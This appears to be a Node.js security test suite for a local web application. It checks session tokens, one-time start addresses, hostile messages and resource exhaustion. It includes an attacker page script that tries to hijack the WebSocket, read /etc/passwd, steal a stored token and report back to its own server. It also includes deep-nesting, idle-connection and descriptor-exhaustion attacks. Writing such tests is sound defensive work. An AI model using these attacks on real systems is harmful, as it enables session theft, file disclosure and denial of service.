// Attacks on the session from outside our page, against the real binary:
// a replayed cookie, another loopback port, a replayed start address, deep
// messages and idle playback clients.
import assert from 'node:assert/strict';
import { spawn } from 'node:child_process';
import { chmodSync, mkdirSync, mkdtempSync, openSync, closeSync, ftruncateSync, readFileSync, readdirSync, rmSync,
         statSync, writeFileSync } from 'node:fs';
import http from 'node:http';
import net from 'node:net';
import { tmpdir } from 'node:os';
import path from 'node:path';
import { after, before, describe, test } from 'node:test';
import WebSocket from 'ws';
import { launchBrowser, openPage, redeemStartUrl, request, startQedrin } from './harness.mjs';

const BIN = process.env.QEDRIN_BIN ?? path.resolve(import.meta.dirname, '../../build/qedrin');

let q;
before(async () => { q = await startQedrin(); });
after(async () => { await q?.stop(); });

// A socket opened the way a tool replaying a stolen cookie would: no Origin.
function handshake(url, headers) {
  return new Promise((resolve) => {
    const ws = new WebSocket(url, { headers });
    ws.once('open', () => { ws.close(); resolve(101); });
    ws.once('unexpected-response', (_req, res) => resolve(res.statusCode));
    ws.once('error', () => resolve(0));
  });
}

async function setting(key) {
  const page = openPage(q);
  await page.opened;
  const r = await page.call('get_setting', { key });
  page.close();
  return r.value;
}

describe('session token', () => {
  test('the cookie replayed without the token runs nothing and reads no file', async () => {
    const before = await setting('recordings_folder');
    for (const url of [`ws://${q.host}/ws?label=main`, `ws://${q.host}/ws?label=main&token=`,
                       `ws://${q.host}/ws?label=main&token=${'0'.repeat(64)}`]) {
      assert.equal(await handshake(url, { Cookie: q.cookie }), 403, url);
      assert.equal(await handshake(url, { Cookie: q.cookie, Origin: q.origin }), 403, url);
    }
    // Control: with the token the same tool gets in.
    assert.equal(await handshake(`ws://${q.host}/ws?label=main&token=${q.token}`, { Cookie: q.cookie }), 101);
    const rec = path.join(q.runtimeDir, 'archive', 'recordings');
    mkdirSync(rec, { recursive: true });
    writeFileSync(path.join(rec, 'a.wav'), 'RIFF');
    const target = '/local-file?path=' + encodeURIComponent(path.join(rec, 'a.wav'));
    assert.equal((await request(q, target + '&token=')).status, 403);
    assert.equal((await request(q, target)).status, 200);
    assert.equal(await setting('recordings_folder'), before);
  });

  test('a start address works once; the second use is refused', async () => {
    const url = q.startUrl;
    const first = await redeemStartUrl(url);
    assert.equal(first.token, q.token);
    await assert.rejects(redeemStartUrl(url), /start refused: 403/);
  });

  test('as a user meets it: the start address a second time and after two minutes is refused with its text; a reload and a second tab keep the session', async () => {
    const REFUSED = '접근이 거부되었습니다: 시작 주소는 한 번만, 잠시 동안만 쓸 수 있습니다. 이미 쓰였거나 만료되었습니다';
    const advance = async (seconds) => {
      const sock = openPage(q);
      await sock.opened;
      assert.equal((await sock.call('test_advance_clock', { seconds })).ok, true);
      sock.close();
    };
    const connected = (page) => page.locator('[data-connected="1"]').waitFor({ state: 'attached', timeout: 10000 });
    const browser = await launchBrowser();
    const other = await launchBrowser();
    try {
      const page = await browser.context.newPage();
      const url = q.startUrl;
      await page.goto(url);
      await connected(page);
      // The same address again, in this browser or another one.
      for (const b of [browser, other]) {
        const again = await b.context.newPage();
        const res = await again.goto(url);
        assert.equal(res.status(), 403);
        assert.equal((await again.locator('body').textContent()).trim(), REFUSED);
        await again.close();
      }
      // A fresh address left for just under two minutes still opens; one left longer does not.
      const fresh = q.startUrl;
      const late = q.startUrl;
      await advance(110);
      const inTime = await other.context.newPage();
      assert.equal((await inTime.goto(fresh)).status(), 200);
      await connected(inTime);
      await advance(15);
      const tooLate = await other.context.newPage();
      const res = await tooLate.goto(late);
      assert.equal(res.status(), 403);
      assert.equal((await tooLate.locator('body').textContent()).trim(), REFUSED);
      // The first browser's session outlives its start address.
      await page.reload();
      await connected(page);
      const tab = await browser.context.newPage();
      await tab.goto(q.origin + '/');
      await connected(tab);
      await tab.getByRole('navigation', { name: '메뉴' }).or(tab.getByRole('region', { name: '설치 준비' })).first().waitFor();
    } finally {
      await browser.close();
      await other.close();
    }
  });

  test('an attacker page on another loopback port gets the cookie but nothing that runs a command', async () => {
    const seen = { cookies: [], reports: [] };
    const attackerPage = `<!doctype html><script>
      const report = (what) => fetch('/report', { method: 'POST', body: JSON.stringify(what) });
      const target = ${JSON.stringify(`127.0.0.1:${q.port}`)};
      (async () => {
        const ws = await new Promise((resolve) => {
          const s = new WebSocket('ws://' + target + '/ws?label=main');
          s.onopen = () => { s.send(JSON.stringify({ id: 1, cmd: 'set_setting', args: { key: 'x', value: 'owned' } })); resolve('open'); };
          s.onerror = () => resolve('error');
        });
        let file = 'error';
        try { file = String((await fetch('http://' + target + '/local-file?path=%2Fetc%2Fpasswd', { mode: 'no-cors' })).status); } catch {}
        let page = 'error';
        try { page = (await (await fetch('http://' + target + '/')).text()).slice(0, 20); } catch {}
        await report({ ws, file, page, storage: localStorage.getItem('qedrin.sessionToken') });
      })();
    </script>`;
    const attacker = http.createServer((req, res) => {
      seen.cookies.push(req.headers.cookie ?? '');
      if (req.url === '/report') {
        let body = '';
        req.on('data', (d) => { body += d; });
        req.on('end', () => { seen.reports.push(JSON.parse(body)); res.end(); });
        return;
      }
      res.setHeader('Content-Type', 'text/html');
      res.end(attackerPage);
    });
    await new Promise((r) => attacker.listen(0, '127.0.0.1', r));
    const browser = await launchBrowser();
    try {
      const ours = await browser.context.newPage();
      await ours.goto(q.startUrl);
      await ours.locator('[data-connected="1"]').waitFor({ state: 'attached', timeout: 10000 });
      const evil = await browser.context.newPage();
      await evil.goto(`http://127.0.0.1:${attacker.address().port}/`);
      const deadline = Date.now() + 10000;
      while (seen.reports.length === 0 && Date.now() < deadline) await new Promise((r) => setTimeout(r, 50));
      assert.equal(seen.reports.length, 1, 'the attacker page reported');
      const [report] = seen.reports;
      assert.equal(report.ws, 'error');
      assert.equal(report.storage, null);
      assert.notEqual(report.page.startsWith('<'), true, 'the page itself is not readable across origins');
      // Browsers send our cookie to every port of the host: the attacker has it.
      const stolen = seen.cookies.find((c) => c.includes(`qedrin_session_${q.port}=`));
      assert.ok(stolen, 'the browser sent the cookie to the other port');
      // Replayed from a tool it opens nothing.
      const cookie = stolen.split(/;\s*/).find((c) => c.startsWith(`qedrin_session_${q.port}=`));
      assert.equal(await handshake(`ws://${q.host}/ws?label=main`, { Cookie: cookie }), 403);
      assert.equal(await setting('x'), null);
    } finally {
      await browser.close();
      attacker.close();
    }
  });

  test('the page keeps its token across a reload and in a consultation popup', async () => {
    // The page's own socket, whatever its screens show: opened with the
    // token, and still open a moment later (a refused handshake closes it).
    const ownSocket = async (page, navigate) => {
      const opened = page.waitForEvent('websocket', { predicate: (ws) => new URL(ws.url()).pathname === '/ws' });
      await navigate();
      const ws = await opened;
      await new Promise((r) => setTimeout(r, 500));
      return { token: new URL(ws.url()).searchParams.get('token'), label: new URL(ws.url()).searchParams.get('label'),
               closed: ws.isClosed() };
    };
    const browser = await launchBrowser();
    try {
      const page = await browser.context.newPage();
      assert.deepEqual(await ownSocket(page, () => page.goto(q.startUrl)), { token: q.token, label: 'main', closed: false });
      assert.equal(new URL(page.url()).hash, '', 'the token left the address');
      assert.deepEqual(await ownSocket(page, () => page.reload()), { token: q.token, label: 'main', closed: false });
      const popup = await browser.context.newPage();
      assert.deepEqual(await ownSocket(popup, () => popup.goto(`${q.origin}/?consult=1&seq=0&phone=01012345678&name=`)),
                       { token: q.token, label: 'consult-page', closed: false });
    } finally {
      await browser.close();
    }
  });
});

describe('hostile messages', () => {
  test('messages nested 100,000 and 1,000,000 deep get an error reply; the program still answers', async () => {
    const page = openPage(q);
    await page.opened;
    for (const depth of [100000, 1000000]) {
      const reply = new Promise((resolve) => page.ws.once('message', (d) => resolve(JSON.parse(d.toString()))));
      page.ws.send(`{"id":77,"cmd":"test_echo","args":{"text":${'['.repeat(depth)}${']'.repeat(depth)}}}`);
      const r = await reply;
      assert.equal(r.id, 77);
      assert.equal(r.ok, false);
      assert.match(r.error, /^잘못된 요청입니다: /);
    }
    const other = openPage(q);
    await other.opened;
    assert.equal((await other.call('test_echo', { text: '살아 있음' })).value, '살아 있음');
    page.close();
    other.close();
  });
});

function rssKiB(pid) {
  return Number(/VmRSS:\s+(\d+)/.exec(readFileSync(`/proc/${pid}/status`, 'utf8'))[1]);
}

// A filed recording of that many bytes (holes, nothing on disk), and the
// player's address for it.
function sparseRecording(name, bytes) {
  const rec = path.join(q.runtimeDir, 'archive', 'recordings');
  mkdirSync(rec, { recursive: true });
  const file = path.join(rec, name);
  const fd = openSync(file, 'w');
  ftruncateSync(fd, bytes);
  closeSync(fd);
  return '/local-file?path=' + encodeURIComponent(file) + '&token=' + q.token;
}

// Requests a range on a raw connection that then reads nothing.
function unreadRange(target, first) {
  const s = net.connect(q.port, '127.0.0.1');
  s.on('error', () => {});
  s.write(`GET ${target} HTTP/1.1\r\nHost: ${q.host}\r\nCookie: ${q.cookie}\r\nRange: bytes=${first}-\r\n\r\n`);
  s.pause();
  return s;
}

describe('playback under idle clients', () => {
  test('48 idle range requests on a 1 GiB file keep memory flat and commands answering', async () => {
    const target = sparseRecording('big.wav', 1024 * 1024 * 1024);
    const page = openPage(q);
    await page.opened;
    await page.call('test_echo', { text: 'warm' });
    const idle = rssKiB(q.pid);
    const sockets = [];
    for (let i = 0; i < 48; i++) sockets.push(unreadRange(target, i * 1000));  // the answers back up
    await new Promise((r) => setTimeout(r, 1500));
    const loaded = rssKiB(q.pid);
    const times = [];
    for (let i = 0; i < 10; i++) {
      const t0 = performance.now();
      assert.equal((await page.call('test_echo', { text: String(i) })).value, String(i));
      times.push(performance.now() - t0);
    }
    sockets.forEach((s) => s.destroy());
    page.close();
    times.sort((a, b) => a - b);
    const grownMiB = (loaded - idle) / 1024;
    console.log(`idle ${idle} KiB, with 48 idle range clients ${loaded} KiB (+${grownMiB.toFixed(1)} MiB); ` +
                `command median ${times[5].toFixed(1)} ms, max ${times[9].toFixed(1)} ms`);
    // The sanitizer build (CI) keeps freed memory in quarantine and runs slower.
    const sanitized = readFileSync(`/proc/${q.pid}/maps`, 'utf8').includes('libasan');
    assert.ok(grownMiB < (sanitized ? 48 : 8), `memory grew by ${grownMiB.toFixed(1)} MiB`);
    assert.ok(times[9] < (sanitized ? 400 : 100), `a command took ${times[9].toFixed(1)} ms`);
  });
});

describe('playback beside a page that reads nothing', () => {
  test('answers left unread on 20 connections do not hold another player\'s range', async () => {
    const target = sparseRecording('unread.wav', 256 * 1024 * 1024);
    // More unread answers than the server reads chunks for at once, each far
    // larger than what the socket buffers take.
    const sockets = [];
    for (let i = 0; i < 20; i++) sockets.push(unreadRange(target, i * 4096));
    try {
      await new Promise((r) => setTimeout(r, 1000));
      const t0 = performance.now();
      const got = await Promise.race([
        request(q, target, { Range: 'bytes=1000-1999' }),
        new Promise((r) => setTimeout(() => r(null), 5000)),
      ]);
      assert.ok(got, 'the player\'s range was not answered within 5 s');
      assert.equal(got.status, 206);
      assert.equal(got.body.length, 1000);
      console.log(`a range beside 20 unread answers: ${(performance.now() - t0).toFixed(1)} ms`);
    } finally {
      sockets.forEach((s) => s.destroy());
    }
  });
});

// Another local user, or any process, reaches the loopback port without a session.
describe('clients without a session', () => {
  test('a refused request ends its connection', async () => {
    const q = await startQedrin();
    try {
      const sock = net.connect(q.port, '127.0.0.1');
      await new Promise((r) => sock.once('connect', r));
      let got = '';
      sock.on('data', (d) => { got += d; });
      const ended = new Promise((r) => sock.once('close', r));
      const ask = `GET / HTTP/1.1\r\nHost: ${q.host}\r\nConnection: keep-alive\r\n\r\n`;
      sock.write(ask + ask);
      await ended;
      assert.equal(got.match(/HTTP\/1\.1 403/g)?.length, 1, got);
      assert.match(got, /접근이 거부되었습니다/);
    } finally {
      await q.stop();
    }
  });

  test('out of descriptors, the server waits instead of spinning, and answers once they are free', async () => {
    const q = await startQedrin({ wrap: ['prlimit', '--nofile=256', '--'] });
    const cpu = () => readFileSync(`/proc/${q.pid}/stat`, 'utf8').split(') ')[1].split(' ').slice(11, 13)
      .reduce((a, b) => a + Number(b), 0);
    const sockets = [];
    try {
      for (let i = 0; i < 400; i++) {
        const sock = net.connect(q.port, '127.0.0.1');
        sock.on('error', () => {});
        sockets.push(sock);
      }
      await new Promise((r) => setTimeout(r, 1000));
      const before = cpu();
      await new Promise((r) => setTimeout(r, 2000));
      // Clock ticks (1/100 s): a spinning accept loop takes about 200 in 2 s.
      const used = cpu() - before;
      assert.ok(used < 60, `${used} ticks in 2 s while out of descriptors`);
      sockets.forEach((s) => s.destroy());
      sockets.length = 0;
      await new Promise((r) => setTimeout(r, 500));
      const page = openPage(q);
      await page.opened;
      assert.equal((await page.call('data_stats')).ok, true);
      page.close();
    } finally {
      sockets.forEach((s) => s.destroy());
      await q.stop();
    }
  });
});

// The program in browser mode, with `opener` (a shell script's body, given
// the folder it may write in) standing in for the desktop's xdg-open.
function browserMode(opener) {
  const dir = mkdtempSync(path.join(tmpdir(), 'qedrin-browser-mode-'));
  const bin = path.join(dir, 'bin');
  const xdg = path.join(dir, 'xdg');
  const runtime = path.join(dir, 'runtime');
  mkdirSync(bin);
  mkdirSync(xdg, { mode: 0o700 });
  mkdirSync(runtime);
  writeFileSync(path.join(bin, 'xdg-open'), `#!/bin/sh\n${opener(dir)}\n`);
  chmodSync(path.join(bin, 'xdg-open'), 0o755);
  const proc = spawn(BIN, ['--browser', '--port', '0'], {
    env: { ...process.env, PATH: `${bin}:${process.env.PATH}`, XDG_RUNTIME_DIR: xdg, VEY_CC_RUNTIME_DIR: runtime },
    stdio: ['ignore', 'pipe', 'pipe'],
  });
  const run = { dir, xdg, stdout: '' };
  proc.stdout.on('data', (d) => { run.stdout += d; });
  run.stop = async () => {
    proc.kill('SIGTERM');
    await new Promise((r) => proc.once('exit', r));
    rmSync(dir, { recursive: true, force: true });
  };
  return run;
}

describe('browser mode', () => {
  test('the start address reaches the browser through a private file, never a command line', async () => {
    // Notes what it was given, stays a while.
    const run = browserMode((dir) => `printf '%s\\n' "$@" > "${dir}/xdg-open.args"\nsleep 3`);
    const { xdg } = run;
    const log = path.join(run.dir, 'xdg-open.args');
    try {
      const deadline = Date.now() + 15000;
      while (Date.now() < deadline) {
        try { if (readFileSync(log, 'utf8').trim()) break; } catch { /* not yet */ }
        await new Promise((r) => setTimeout(r, 50));
      }
      const opened = readFileSync(log, 'utf8').trim();
      assert.match(opened, new RegExp(`^${xdg}/qedrin/start-\\d+-\\d+\\.html$`));
      assert.equal(statSync(opened).mode & 0o777, 0o600);
      assert.equal(statSync(path.dirname(opened)).mode & 0o777, 0o700);
      const startUrl = /url=(http:\/\/127\.0\.0\.1:\d+\/start\?code=[0-9a-f]+)"/.exec(readFileSync(opened, 'utf8'))[1];
      const code = new URL(startUrl).searchParams.get('code');
      // Every process's command line, the opener's included, while it runs.
      for (const pid of readdirSync('/proc').filter((p) => /^\d+$/.test(p))) {
        let cmdline = '';
        try { cmdline = readFileSync(`/proc/${pid}/cmdline`, 'latin1'); } catch { continue; }
        assert.ok(!cmdline.includes(code), `process ${pid} has the start code on its command line`);
      }
      assert.ok(!run.stdout.includes(code), 'browser mode prints no start address');
      assert.match(run.stdout, /주소: http:\/\/127\.0\.0\.1:\d+\/\n/);
      const session = await redeemStartUrl(startUrl);
      for (const pid of readdirSync('/proc').filter((p) => /^\d+$/.test(p))) {
        let cmdline = '';
        try { cmdline = readFileSync(`/proc/${pid}/cmdline`, 'latin1'); } catch { continue; }
        assert.ok(!cmdline.includes(session.token), `process ${pid} has the token on its command line`);
      }
      await assert.rejects(redeemStartUrl(startUrl), /403/);
    } finally {
      await run.stop();
    }
  });

  test('the private file opened in a browser lands on the page, connected', async () => {
    // The desktop's opener hands the file to the browser; here it keeps a copy for the test's browser.
    const run = browserMode((dir) => `cp "$1" "${dir}/opened.html"`);
    const kept = path.join(run.dir, 'opened.html');
    const browser = await launchBrowser();
    try {
      const deadline = Date.now() + 15000;
      while (Date.now() < deadline) {
        try { if (readFileSync(kept, 'utf8').includes('/start?code=')) break; } catch { /* not yet */ }
        await new Promise((r) => setTimeout(r, 50));
      }
      const page = await browser.context.newPage();
      await page.goto(`file://${kept}`);
      await page.locator('.conn-line[data-connected="1"]').waitFor({ state: 'attached', timeout: 15000 });
      assert.doesNotMatch(await page.locator('body').innerText(), /접근이 거부되었습니다/);
      assert.equal(new URL(page.url()).hash, '');
      await page.close();
    } finally {
      await browser.close();
      await run.stop();
    }
  });
});
